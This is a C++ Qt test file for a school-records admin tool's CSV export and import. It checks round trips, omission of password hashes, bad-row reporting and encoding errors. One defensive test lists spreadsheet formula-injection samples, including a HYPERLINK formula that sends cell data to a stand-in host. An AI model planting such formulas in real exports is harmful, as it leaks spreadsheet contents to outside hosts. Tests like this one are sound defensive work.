// velmora-admin export and import: a table out as CSV and back in equal, and bad rows named
// with their lines while nothing is written.

#include "AdminRun.h"
#include "Exchange.h"
#include "store/Kinds.h"
#include "store/SqliteFile.h"
#include "support/Fixture.h"
#include "support/TestMain.h"

#include <QFile>
#include <QSqlDatabase>
#include <QSqlQuery>
#include <QTemporaryDir>
#include <QTest>

using namespace Qt::Literals::StringLiterals;
using testing::admin;
using testing::Run;

namespace {

using Fields = QMap<QString, QByteArray>; // CSV fields by column

void writeFile(const QString &path, const QByteArray &bytes)
{
    // Closed on return, so the bytes are on disk before the command that reads them starts.
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly));
    file.write(bytes);
}

// Every row of TABLE with the kind of each value, so a missing value and an empty text differ.
QList<QStringList> typedRows(testing::TestDatabase &db, const QString &table)
{
    QStringList columns;
    // The columns come from the store's own record kinds, so a column added there is compared
    // without a change here.
    for (const store::RecordKind *kind : store::kinds::all()) {
        if (kind->table == table) {
            // A missing value becomes "null:", an empty text "text:" and the score 87.25
            // "real:87.25"; with coalesce() alone the first two would be equal.
            for (const QString &column : kind->columnNames())
                columns << u"typeof(%1) || ':' || coalesce(%1, '')"_s.arg(column);
        }
    }
    // Ordered by rowid, so rows imported in another order count as a difference.
    return db.rows(u"select %1 from %2 order by rowid"_s.arg(columns.join(u", "_s), table));
}

// A row of TABLE that keeps every rule of its entry window, as CSV fields by column.
QMap<QString, QByteArray> goodRow(const QString &table)
{
    const QByteArray day = "2008-09-01";
    if (table == u"Class_Table"_s)
        return {{u"Grade"_s, "1A"}, {u"Professional"_s, "Biology"}, {u"PeopleNumber"_s, "30"},
                {u"Counsellors"_s, "Ng"}, {u"Remarks"_s, "x"}};
    if (table == u"Student_records"_s)
        return {{u"Xue"_s, "S1"}, {u"tName"_s, "Ada"}, {u"Grade"_s, "1A"}, {u"Professional"_s, "Biology"},
                {u"Gender"_s, "F"}, {u"DateBirth"_s, "1990-01-02"}, {u"National"_s, "Han"}, {u"Origin"_s, "Town"},
                {u"PoliticalLandscape"_s, "Nothing"}, {u"HomeAddress"_s, "1 Street"}, {u"PostalCode"_s, "100000"},
                {u"Tel"_s, "555"}, {u"AdmissionTime"_s, day}, {u"Remarks"_s, "x"}};
    if (table == u"Curriculum_Table"_s)
        return {{u"Professional"_s, "Biology"}, {u"Grade"_s, "1A"}, {u"Semester"_s, day}, {u"CourseTitle"_s, "Botany"},
                {u"Textbook"_s, "Plants"}, {u"Renketeachers"_s, "Ng"}, {u"ClassTime"_s, "40"},
                {u"Schoolsites"_s, "Room 1"}, {u"naturecourses"_s, "Compulsory"}, {u"natureExamination"_s, "Trace"}};
    if (table == u"Results_Table"_s)
        return {{u"Xue"_s, "S1"}, {u"tName"_s, "Ada"}, {u"Grade"_s, "1A"}, {u"Professional"_s, "Biology"},
                {u"Semester"_s, day}, {u"ExaminationTime"_s, "2008"}, {u"TestSite"_s, "Hall"},
                {u"naturecourses"_s, "Compulsory"}, {u"ScoresSubjects"_s, "80"}, {u"TypeDiscipline"_s, ""},
                {u"Remarks"_s, "x"}};
    return {{u"Grade"_s, "1A"}, {u"Xue"_s, "S1"}, {u"tName"_s, "Ada"}, {u"Professional"_s, "Biology"},
            {u"Semester"_s, day}, {u"tDate"_s, "2008-09-03"}, {u"SemesterCost"_s, "4800"},
            {u"actualpayment"_s, "4800"}, {u"delinquent"_s, "0"}};
}

// A CSV of TABLE's every column, with the given rows of fields (by column; the good row's
// field where a row names none).
QByteArray csvOf(const QString &table, const QList<QMap<QString, QByteArray>> &rows)
{
    const store::RecordKind *kind = store::kinds::byTable(table);
    QByteArray text = kind->columnNames().join(u","_s).toUtf8() + "\r\n";
    for (const QMap<QString, QByteArray> &row : rows) {
        QByteArrayList fields;
        for (const QString &column : kind->columnNames())
            fields << row.value(column, goodRow(table).value(column));
        text += fields.join(',') + "\r\n";
    }
    return text;
}

} // namespace

class ExchangeTest : public QObject {
    Q_OBJECT
private Q_SLOTS:
    // On a server run these hold nothing new: they work on files (ServerToolTest covers the server).
    void init() { VELMORA_FILE_ONLY("velmora-admin on a database file"); }
    void exportThenImportIntoAnEmptyFileGivesEqualTables();
    void accountsAreExportedWithoutPasswordHashes();
    void badRowsAreListedAndNothingIsWritten();
    void skipBadWritesTheGoodRows();
    void entryRulesRefuseARow_data();
    void entryRulesRefuseARow();
    void remarksBlankAndTheDuplicateRule();
    void duplicateRuleOfEachTable_data();
    void duplicateRuleOfEachTable();
    void refusedWriteStopsTheImport_data();
    void refusedWriteStopsTheImport();
    void importRefusesFieldsThatAreNoUtf8_data();
    void importRefusesFieldsThatAreNoUtf8();
    void exportRefusesValuesThatAreNoText_data();
    void exportRefusesValuesThatAreNoText();
    void formulaCellsAreGuarded_data();
    void formulaCellsAreGuarded();
};

void ExchangeTest::exportThenImportIntoAnEmptyFileGivesEqualTables()
{
    QTemporaryDir dir;
    testing::TestDatabase source;
    QCOMPARE(admin({u"sample"_s, u"--rows"_s, u"60"_s, source.path()}).exitCode, 0);
    // Values CSV must carry whole: separators, quotes, line breaks, blanks at the ends, the
    // empty text beside a missing value, other scripts, fractions.
    // The rows keep the entry windows' rules, which the import applies.
    source.exec(u"insert into Class_Table values (?, ?, ?, ?, ?)"_s,
                {u"3,\"B\""_s, u"Line one\r\nline two"_s, u" 12 "_s, u"\"Ms\" Ng"_s, u" "_s});
    source.exec(u"insert into Student_records values (?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?, ?)"_s,
                {u"  S9 "_s, u"王小明"_s, u"1A"_s, u"Biology"_s, u"M"_s, u"1999-12-31"_s, u"Han"_s, u"Town"_s,
                 u"Nothing"_s, u"1 Street"_s, u"100000"_s, u"555"_s, QVariant(), u"\"quoted\""_s});
    source.exec(u"insert into Results_Table values ('R1', 'Ada', '1A', 'Biology', NULL, '2004', 'Hall', '', 87.25, "
                "NULL, NULL)"_s);
    const QStringList tables{u"Class_Table"_s, u"Student_records"_s, u"Curriculum_Table"_s, u"Results_Table"_s,
                             u"Paying_Table"_s};
    QMap<QString, QList<QStringList>> before;
    for (const QString &table : tables) {
        before[table] = typedRows(source, table);
        const Run exported = admin({u"export"_s, table, u"--to"_s, dir.filePath(table + u".csv"_s), source.path()});
        QVERIFY2(exported.exitCode == 0, qPrintable(exported.output));
    }

    testing::TestDatabase target;
    for (const QString &table : tables) {
        const Run imported = admin({u"import"_s, table, dir.filePath(table + u".csv"_s), target.path()});
        QVERIFY2(imported.exitCode == 0, qPrintable(imported.output));
        QCOMPARE(typedRows(target, table), before[table]);
    }
}

void ExchangeTest::accountsAreExportedWithoutPasswordHashes()
{
    testing::TestDatabase db;
    db.addAccount(u"clerk"_s, u"secret"_s, u"Users"_s);
    // Without --to the CSV goes to standard output.
    const Run run = admin({u"export"_s, u"Profile"_s, db.path()});
    QCOMPARE(run.exitCode, 0);
    // Compared whole, which fixes the header, the row order and the line ends, and shows that
    // tPassword is no column of the export.
    QCOMPARE(run.out, u"tUser,Status\r\nadmin,Administrator\r\nclerk,Users\r\n"_s);
    QVERIFY(!run.output.contains(u"argon2"_s));
}

void ExchangeTest::badRowsAreListedAndNothingIsWritten()
{
    testing::TestDatabase db;
    db.exec(u"insert into Paying_Table (Grade, Xue) values ('1A', 'S1')"_s);
    QTemporaryDir dir;
    const QString file = dir.filePath(u"pay.csv"_s);
    writeFile(file, "Grade,Xue,tName,Professional,Semester,tDate,SemesterCost,actualpayment,delinquent\r\n"
                    "2B,S2,Ada,Bio,2004-09-01,2004-09-03,1200,1200,0\r\n"  // 2: good
                    ",S3,Bo,Bio,2004-09-01,2004-09-03,1200,1200,0\r\n"     // 3: no class
                    "2B,S4,Cai,Bio,2004-02-30,2004-09-03,1200,1200,0\r\n"  // 4: no calendar date
                    " 1a ,S1,Dara,Bio,2004-09-01,2004-09-03,1,1,0\r\n"     // 5: key held by a row already
                    "2b, s2 ,Eli,Bio,2004-09-01,2004-09-03,1,1,0\r\n"      // 6: repeats line 2
                    "2B,S7,Fen\r\n"                                        // 7: too few fields
                    "2B,S8,\"Gus,Bio,2004-09-01,2004-09-03,1,1,0\r\n");    // 8: a quote left open
    const Run run = admin({u"import"_s, u"Paying_Table"_s, file, db.path()});
    QCOMPARE(run.exitCode, 1);
    QVERIFY2(run.output.contains(u"Nothing was written"_s), qPrintable(run.output));
    const QStringList expected{
        u"     3\tGrade is required"_s,
        u"     4\tSemester \"2004-02-30\" is not a calendar date"_s,
        u"     5\tGrade \" 1a \", Xue \"S1\" is already held"_s,
        u"     6\tGrade \"2b\", Xue \" s2 \" repeats the key of line 2"_s,
        u"     7\t3 fields where the header has 9"_s,
        u"     8\ta quoted field is not closed"_s,
    };
    for (const QString &line : expected)
        QVERIFY2(run.output.contains(line), qPrintable(line + u"\n---\n"_s + run.output));
    QVERIFY2(!run.output.contains(u"     2\t"_s), qPrintable(run.output));
    QCOMPARE(db.rows(u"select count(*) from Paying_Table"_s)[0][0], u"1"_s);

    // Scores the entry windows refuse, in the results table: a word, full-width digits, no finite
    // value, a number a double cannot keep (it would be 0, or lose its last digits).
    const QString results = dir.filePath(u"results.csv"_s);
    writeFile(results, "Xue,tName,Grade,Professional,ExaminationTime,TestSite,ScoresSubjects\n"
                       "R1,Ada,1A,Bio,2004,Hall, 85 \nR2,Bo,1A,Bio,2004,Hall,eighty\n"
                       "R3,Cai,1A,Bio,2004,Hall,\xef\xbc\x98\xef\xbc\x95\nR4,Dara,1A,Bio,2004,Hall,1e999\n"
                       "R5,Eli,1A,Bio,2004,Hall,1e-400\nR6,Fu,1A,Bio,2004,Hall,99999999999999999999\n");
    const Run scores = admin({u"import"_s, u"Results_Table"_s, results, db.path()});
    QCOMPARE(scores.exitCode, 1);
    for (const QString &line : {u"     3\tScoresSubjects \"eighty\" is not a number"_s,
                                u"     4\tScoresSubjects \"\uFF18\uFF15\" is not a number"_s,
                                u"     5\tScoresSubjects \"1e999\" is not a number"_s,
                                u"     6\tScoresSubjects \"1e-400\" is not a number"_s,
                                u"     7\tScoresSubjects \"99999999999999999999\" is not a number"_s})
        QVERIFY2(scores.output.contains(line), qPrintable(line + u"\n---\n"_s + scores.output));
    QVERIFY2(!scores.output.contains(u"     2\t"_s), qPrintable(scores.output));
    QCOMPARE(db.rows(u"select count(*) from Results_Table"_s)[0][0], u"0"_s);
}

void ExchangeTest::skipBadWritesTheGoodRows()
{
    testing::TestDatabase db;
    QTemporaryDir dir;
    const QString file = dir.filePath(u"classes.csv"_s);
    writeFile(file, "Grade,Professional,PeopleNumber,Counsellors,Remarks\n1A,Biology,30,Ng, \n,Chemistry,30,Ng,x\n"
                    "1B,Biology,30,Ng,\n");
    const Run run = admin({u"import"_s, u"Class_Table"_s, file, u"--skip-bad"_s, db.path()});
    QVERIFY2(run.exitCode == 0, qPrintable(run.output));
    QVERIFY2(run.output.contains(u"     3\tGrade is required"_s) && run.output.contains(u"Imported 2 rows"_s),
             qPrintable(run.output));
    QCOMPARE(db.rows(u"select Grade from Class_Table order by rowid"_s), (QList<QStringList>{{u"1A"_s}, {u"1B"_s}}));

    const Run unknown = admin({u"import"_s, u"Class_Tables"_s, file, db.path()});
    QVERIFY(unknown.exitCode != 0 && unknown.output.contains(u"The tables are"_s));
    const Run accounts = admin({u"import"_s, u"Profile"_s, file, db.path()});
    QVERIFY(accounts.exitCode != 0 && accounts.output.contains(u"Accounts are not imported"_s));
}

// The rules of each table's entry window: a required field blank (empty, missing or only
// blanks), a date that is none of the calendar, a score that is no number.
void ExchangeTest::entryRulesRefuseARow_data()
{
    QTest::addColumn<QString>("table");
    QTest::addColumn<QString>("column");
    QTest::addColumn<QByteArray>("field");
    QTest::addColumn<QString>("reason");
    const auto row = [](const char *name, const QString &table, const QString &column, const QByteArray &field,
                        const QString &reason) { QTest::newRow(name) << table << column << field << reason; };
    row("class: blank counsellors", u"Class_Table"_s, u"Counsellors"_s, "   ", u"Counsellors is required"_s);
    row("class: empty size", u"Class_Table"_s, u"PeopleNumber"_s, "\"\"", u"PeopleNumber is required"_s);
    row("class: missing size", u"Class_Table"_s, u"PeopleNumber"_s, "", u"PeopleNumber is required"_s);
    row("class: blank key", u"Class_Table"_s, u"Grade"_s, "\xe3\x80\x80", u"Grade is required"_s);
    row("file: blank name", u"Student_records"_s, u"tName"_s, "\t", u"tName is required"_s);
    row("file: empty telephone", u"Student_records"_s, u"Tel"_s, "", u"Tel is required"_s);
    row("file: no such birthday", u"Student_records"_s, u"DateBirth"_s, "1999-02-29",
        u"DateBirth \"1999-02-29\" is not a calendar date"_s);
    row("course: no nature", u"Curriculum_Table"_s, u"naturecourses"_s, " ", u"naturecourses is required"_s);
    row("course: no textbook", u"Curriculum_Table"_s, u"Textbook"_s, "", u"Textbook is required"_s);
    row("result: blank site", u"Results_Table"_s, u"TestSite"_s, "  ", u"TestSite is required"_s);
    row("result: score a word", u"Results_Table"_s, u"ScoresSubjects"_s, "abc",
        u"ScoresSubjects \"abc\" is not a number"_s);
    row("payment: empty arrears", u"Paying_Table"_s, u"delinquent"_s, "\"\"", u"delinquent is required"_s);
    row("payment: no such month", u"Paying_Table"_s, u"tDate"_s, "2004-13-01",
        u"tDate \"2004-13-01\" is not a calendar date"_s);
}

void ExchangeTest::entryRulesRefuseARow()
{
    QFETCH(QString, table);
    QFETCH(QString, column);
    QFETCH(QByteArray, field);
    QFETCH(QString, reason);
    testing::TestDatabase db;
    QTemporaryDir dir;
    const QString bad = dir.filePath(u"bad.csv"_s);
    writeFile(bad, csvOf(table, {{{column, field}}}));
    const Run refused = admin({u"import"_s, table, bad, db.path()});
    QCOMPARE(refused.exitCode, 1);
    QVERIFY2(refused.output.contains(u"     2\t"_s + reason), qPrintable(refused.output));
    QCOMPARE(db.rows(u"select count(*) from %1"_s.arg(table))[0][0], u"0"_s);

    // The same row with the good field goes in: the one field was what was refused.
    const QString good = dir.filePath(u"good.csv"_s);
    writeFile(good, csvOf(table, {{}}));
    const Run written = admin({u"import"_s, table, good, db.path()});
    QVERIFY2(written.exitCode == 0, qPrintable(written.output));
    QCOMPARE(db.rows(u"select count(*) from %1"_s.arg(table))[0][0], u"1"_s);
}

// An exactly empty remarks text is stored as one blank, a missing one stays missing; a key is
// compared as the entry window compares it, letter case ignored: trimmed for a class, with its
// blanks for a result.
void ExchangeTest::remarksBlankAndTheDuplicateRule()
{
    testing::TestDatabase db;
    QTemporaryDir dir;
    const QString classes = dir.filePath(u"classes.csv"_s);
    writeFile(classes, csvOf(u"Class_Table"_s, {{{u"Remarks"_s, "\"\""}},
                                                {{u"Grade"_s, "2A"}, {u"Remarks"_s, ""}},
                                                {{u"Grade"_s, " 2a "}, {u"Professional"_s, "BIOLOGY"}}}));
    const Run classRun = admin({u"import"_s, u"Class_Table"_s, classes, db.path()});
    QCOMPARE(classRun.exitCode, 1);
    QVERIFY2(classRun.output.contains(u"     4\tGrade \" 2a \", Professional \"BIOLOGY\" repeats the key of line 3"_s),
             qPrintable(classRun.output));
    QVERIFY2(admin({u"import"_s, u"Class_Table"_s, classes, u"--skip-bad"_s, db.path()}).exitCode == 0,
             "the good rows are written");
    QCOMPARE(db.rows(u"select typeof(Remarks) || ':' || coalesce(Remarks, '') from Class_Table order by rowid"_s),
             (QList<QStringList>{{u"text: "_s}, {u"null:"_s}}));

    const QString results = dir.filePath(u"results.csv"_s);
    writeFile(results, csvOf(u"Results_Table"_s, {{{u"Xue"_s, "R1"}}, {{u"Xue"_s, " R1"}}, {{u"Xue"_s, "r1"}}}));
    const Run resultRun = admin({u"import"_s, u"Results_Table"_s, results, u"--skip-bad"_s, db.path()});
    QVERIFY2(resultRun.exitCode == 0 && resultRun.output.contains(u"     4\tXue \"r1\" repeats the key of line 2"_s),
             qPrintable(resultRun.output));
    QCOMPARE(db.rows(u"select Xue from Results_Table order by rowid"_s), (QList<QStringList>{{u"R1"_s}, {u" R1"_s}}));
}

// Each table's duplicate rule, from its kind: the key again in other letter case (and, where
// the entry window trims, with blanks around it) repeats the earlier line.
void ExchangeTest::duplicateRuleOfEachTable_data()
{
    QTest::addColumn<QString>("table");
    QTest::addColumn<Fields>("again");
    QTest::addColumn<QString>("reason");
    QTest::newRow("class") << u"Class_Table"_s << Fields{{u"Grade"_s, " 1a "}, {u"Professional"_s, "BIOLOGY"}}
                           << u"Grade \" 1a \", Professional \"BIOLOGY\" repeats the key of line 2"_s;
    QTest::newRow("file") << u"Student_records"_s << Fields{{u"Xue"_s, "s1 "}, {u"tName"_s, " ADA"}}
                          << u"Xue \"s1 \", tName \" ADA\" repeats the key of line 2"_s;
    QTest::newRow("course") << u"Curriculum_Table"_s
                            << Fields{{u"Professional"_s, "biology"}, {u"Grade"_s, "1a"},
                                                         {u"CourseTitle"_s, " BOTANY"}}
                            << u"Professional \"biology\", Grade \"1a\", CourseTitle \" BOTANY\" repeats the key of line 2"_s;
    QTest::newRow("result") << u"Results_Table"_s << Fields{{u"Xue"_s, "s1"}}
                            << u"Xue \"s1\" repeats the key of line 2"_s;
    QTest::newRow("payment") << u"Paying_Table"_s << Fields{{u"Grade"_s, " 1A"}, {u"Xue"_s, "s1"}}
                             << u"Grade \" 1A\", Xue \"s1\" repeats the key of line 2"_s;
}

void ExchangeTest::duplicateRuleOfEachTable()
{
    QFETCH(QString, table);
    QFETCH(Fields, again);
    QFETCH(QString, reason);
    testing::TestDatabase db;
    QTemporaryDir dir;
    const QString file = dir.filePath(u"twice.csv"_s);
    writeFile(file, csvOf(table, {{}, again}));
    const Run run = admin({u"import"_s, table, file, db.path()});
    QCOMPARE(run.exitCode, 1);
    QVERIFY2(run.output.contains(u"     3\t"_s + reason) && run.output.contains(u"1 of 2 rows is bad"_s),
             qPrintable(run.output));
    QCOMPARE(db.rows(u"select count(*) from %1"_s.arg(table))[0][0], u"0"_s);
}

// A write the database refuses for another reason than the row ends the import at once: the
// rows written before it are taken back and the reason is told, not "rows are bad". The disk
// is made full by a limit on the file's pages; the lock is held by another connection, and the
// import waits for it only briefly.
void ExchangeTest::refusedWriteStopsTheImport_data()
{
    QTest::addColumn<bool>("fullDisk");
    QTest::addColumn<QString>("reason");
    QTest::newRow("the disk is full") << true << u"is full at line "_s;
    QTest::newRow("another program writes") << false << u"is in use: another program is writing to it"_s;
}

void ExchangeTest::refusedWriteStopsTheImport()
{
    QFETCH(bool, fullDisk);
    QFETCH(QString, reason);
    testing::TestDatabase db;
    QTemporaryDir dir;
    const QString file = dir.filePath(u"many.csv"_s);
    QByteArray text = "Grade,Professional,PeopleNumber,Counsellors,Remarks\r\n";
    for (int i = 0; i < 3000; ++i)
        text += "G" + QByteArray::number(i) + ",Biology of the long name " + QByteArray::number(i) + ",30,Ng,remarks\r\n";
    writeFile(file, text);

    store::SqliteFile holder(db.path());
    if (!fullDisk)
        QVERIFY(holder.exec(u"BEGIN IMMEDIATE"_s));
    ImportOptions options;
    options.prepareConnection = [&](QSqlDatabase &connection) {
        QSqlQuery query(connection);
        if (fullDisk) {
            QVERIFY(query.exec(u"PRAGMA page_count"_s) && query.next());
            const qint64 pages = query.value(0).toLongLong();
            QVERIFY(query.exec(u"PRAGMA max_page_count = %1"_s.arg(pages + 2)));
        } else {
            QVERIFY(query.exec(u"PRAGMA busy_timeout = 50"_s));
        }
    };
    QString badRows;
    const auto imported = importTable(u"Class_Table"_s, file, options, badRows);
    if (!fullDisk)
        QVERIFY(holder.exec(u"ROLLBACK"_s));
    QVERIFY(!imported);
    QVERIFY2(imported.reason().contains(reason) && imported.reason().contains(u"Nothing was written"_s) &&
                 !imported.reason().contains(u"bad"_s),
             qPrintable(imported.reason()));
    QVERIFY2(badRows.isEmpty(), qPrintable(badRows));
    QCOMPARE(db.rows(u"select count(*) from Class_Table"_s)[0][0], u"0"_s);
}

// A field whose bytes are no UTF-8 (a file saved in another encoding, a cut-off character) is
// named with its line and column; nothing is stored in its place.
void ExchangeTest::importRefusesFieldsThatAreNoUtf8_data()
{
    QTest::addColumn<QByteArray>("field");
    QTest::addColumn<QString>("reason");
    const QString noUtf8 = u"Counsellors holds bytes that are no UTF-8 text (%1)"_s;
    QTest::newRow("a stray byte") << QByteArray("\xC3\x28\xFF") << noUtf8.arg(u"C3 28 FF"_s);
    QTest::newRow("Latin-1") << QByteArray("Jos\xE9") << noUtf8.arg(u"4A 6F 73 E9"_s);
    QTest::newRow("an overlong zero") << QByteArray("\xC0\x80") << noUtf8.arg(u"C0 80"_s);
    QTest::newRow("a surrogate") << QByteArray("\xED\xA0\x80") << noUtf8.arg(u"ED A0 80"_s);
    QTest::newRow("cut off in quotes") << QByteArray("\"Ng \xE4\xB8\"") << noUtf8.arg(u"4E 67 20 E4 B8"_s);
    QTest::newRow("a NUL") << QByteArray("A\0B", 3) << u"Counsellors holds a NUL character, which no text of the office may hold (41 00 42)"_s;
}

void ExchangeTest::importRefusesFieldsThatAreNoUtf8()
{
    QFETCH(QByteArray, field);
    QFETCH(QString, reason);
    testing::TestDatabase db;
    QTemporaryDir dir;
    const QString file = dir.filePath(u"encoded.csv"_s);
    writeFile(file, csvOf(u"Class_Table"_s, {{{u"Grade"_s, "1B"}}, {{u"Counsellors"_s, field}}}));
    const Run refused = admin({u"import"_s, u"Class_Table"_s, file, db.path()});
    QCOMPARE(refused.exitCode, 1);
    QVERIFY2(refused.output.contains(u"     3\t"_s + reason) &&
                 !refused.output.contains(u"     2\t"_s),
             qPrintable(refused.output));
    QCOMPARE(db.rows(u"select count(*) from Class_Table"_s)[0][0], u"0"_s);
    // With --skip-bad the good row alone is written, and nothing of the bad one.
    const Run skipped = admin({u"import"_s, u"Class_Table"_s, file, u"--skip-bad"_s, db.path()});
    QVERIFY2(skipped.exitCode == 0 && skipped.output.contains(u"Imported 1 row into Class_Table. Skipped 1 bad row"_s),
             qPrintable(skipped.output));
    QCOMPARE(db.rows(u"select Grade || '/' || hex(Counsellors) from Class_Table"_s),
             (QList<QStringList>{{u"1B/4E67"_s}}));
}

// A stored value that is no UTF-8 text cannot be written to a CSV as it is: export names its
// row and column and writes no file, rather than replacement characters.
void ExchangeTest::exportRefusesValuesThatAreNoText_data()
{
    QTest::addColumn<QString>("value");
    QTest::addColumn<QString>("named");
    QTest::newRow("a blob") << u"X'00C328FF'"_s << u"column Counsellors holds bytes, not text (00 C3 28 FF)"_s;
    QTest::newRow("text no UTF-8") << u"cast(X'41C328FF' as text)"_s
                                   << u"column Counsellors holds bytes that are no UTF-8 text (41 C3 28 FF)"_s;
    QTest::newRow("a cut-off character") << u"cast(X'E4B8' as text)"_s
                                         << u"column Counsellors holds bytes that are no UTF-8 text (E4 B8)"_s;
    QTest::newRow("a NUL") << u"cast(X'410042' as text)"_s << u"column Counsellors holds a NUL character (41 00 42)"_s;
}

void ExchangeTest::exportRefusesValuesThatAreNoText()
{
    QFETCH(QString, value);
    QFETCH(QString, named);
    testing::TestDatabase db;
    db.exec(u"insert into Class_Table values ('1A', 'Biology', '30', 'Ng', ' ')"_s);
    db.exec(u"insert into Class_Table values ('1B', 'Biology', '30', %1, ' ')"_s.arg(value));
    QTemporaryDir dir;
    const QString target = dir.filePath(u"classes.csv"_s);
    const Run run = admin({u"export"_s, u"Class_Table"_s, u"--to"_s, target, db.path()});
    QCOMPARE(run.exitCode, 1);
    QVERIFY2(run.output.contains(u"Nothing was exported: 1 value of Class_Table is not text in UTF-8"_s) &&
                 run.output.contains(u"Class_Table row 2 (Grade \"1B\", Professional \"Biology\"), "_s + named),
             qPrintable(run.output));
    QVERIFY(!QFile::exists(target));
}

// What a spreadsheet would run as a formula gets a "'" before it; a plain number does not; a
// text that begins with "'" keeps its own; import takes back what export added, so the round
// trip is exact; --raw writes and reads the cells as they are.
void ExchangeTest::formulaCellsAreGuarded_data()
{
    QTest::addColumn<QString>("stored");
    QTest::addColumn<QByteArray>("cell");    // as export writes it
    QTest::addColumn<QByteArray>("rawCell"); // as export --raw writes it
    QTest::newRow("a link") << uR"x(=HYPERLINK("http://x/?"&A1,"click"))x"_s
                            << QByteArray(R"x("'=HYPERLINK(""http://x/?""&A1,""click"")")x") << QByteArray(R"x("=HYPERLINK(""http://x/?""&A1,""click"")")x");
    QTest::newRow("plus") << u"+A1"_s << QByteArray("'+A1") << QByteArray("+A1");
    QTest::newRow("minus") << u"-2+3"_s << QByteArray("'-2+3") << QByteArray("-2+3");
    QTest::newRow("at") << u"@SUM(1+1)"_s << QByteArray("'@SUM(1+1)") << QByteArray("@SUM(1+1)");
    QTest::newRow("a tab") << u"\t=1"_s << QByteArray("'\t=1") << QByteArray("\"\t=1\"");
    QTest::newRow("a carriage return") << u"\r=1"_s << QByteArray("\"'\r=1\"") << QByteArray("\"\r=1\"");
    QTest::newRow("a dash alone") << u"-"_s << QByteArray("'-") << QByteArray("-");
    QTest::newRow("a negative number") << u"-50"_s << QByteArray("-50") << QByteArray("-50");
    QTest::newRow("a signed fraction") << u"+2.5"_s << QByteArray("+2.5") << QByteArray("+2.5");
    QTest::newRow("a quote before a formula") << u"'=1"_s << QByteArray("''=1") << QByteArray("'=1");
    QTest::newRow("a quote before a number") << u"'-50"_s << QByteArray("''-50") << QByteArray("'-50");
    QTest::newRow("quotes alone") << u"''text"_s << QByteArray("''text") << QByteArray("''text");
    QTest::newRow("a formula sign inside") << u"a=b"_s << QByteArray("a=b") << QByteArray("a=b");
}

void ExchangeTest::formulaCellsAreGuarded()
{
    QFETCH(QString, stored);
    QFETCH(QByteArray, cell);
    QFETCH(QByteArray, rawCell);
    testing::TestDatabase source;
    source.exec(u"insert into Paying_Table values ('1A', 'S1', 'Ada', 'Bio', '2004-09-01', '2004-09-03', '4800', ?, '0')"_s,
                {stored});
    const Run exported = admin({u"export"_s, u"Paying_Table"_s, source.path()});
    QCOMPARE(exported.exitCode, 0);
    QVERIFY2(exported.output.contains(u"Exported 1 row of Paying_Table."_s), qPrintable(exported.output));
    const QByteArray line = "1A,S1,Ada,Bio,2004-09-01,2004-09-03,4800," + cell + ",0\r\n";
    QCOMPARE(exported.out.toUtf8().split('\n').value(1) + '\n', line);

    QTemporaryDir dir;
    const QString file = dir.filePath(u"pay.csv"_s);
    writeFile(file, exported.out.toUtf8());
    testing::TestDatabase target;
    const Run imported = admin({u"import"_s, u"Paying_Table"_s, file, target.path()});
    QVERIFY2(imported.exitCode == 0 && imported.output.contains(u"Imported 1 row into Paying_Table."_s),
             qPrintable(imported.output));
    QCOMPARE(target.rows(u"select actualpayment from Paying_Table"_s), (QList<QStringList>{{stored}}));

    // --raw: the cell as stored on the way out, and as it stands on the way in.
    const Run raw = admin({u"export"_s, u"Paying_Table"_s, u"--raw"_s, source.path()});
    QCOMPARE(raw.exitCode, 0);
    QCOMPARE(raw.out.toUtf8().split('\n').value(1) + '\n', "1A,S1,Ada,Bio,2004-09-01,2004-09-03,4800," + rawCell + ",0\r\n");
    testing::TestDatabase asWritten;
    QVERIFY(admin({u"import"_s, u"Paying_Table"_s, file, u"--raw"_s, asWritten.path()}).exitCode == 0);
    const QString guarded = QString::fromUtf8(cell.startsWith('"') ? cell.mid(1, cell.size() - 2).replace("\"\"", "\"") : cell);
    QCOMPARE(asWritten.rows(u"select actualpayment from Paying_Table"_s), (QList<QStringList>{{guarded}}));
}

VELMORA_TEST(ExchangeTest)
#include "ExchangeTest.moc"
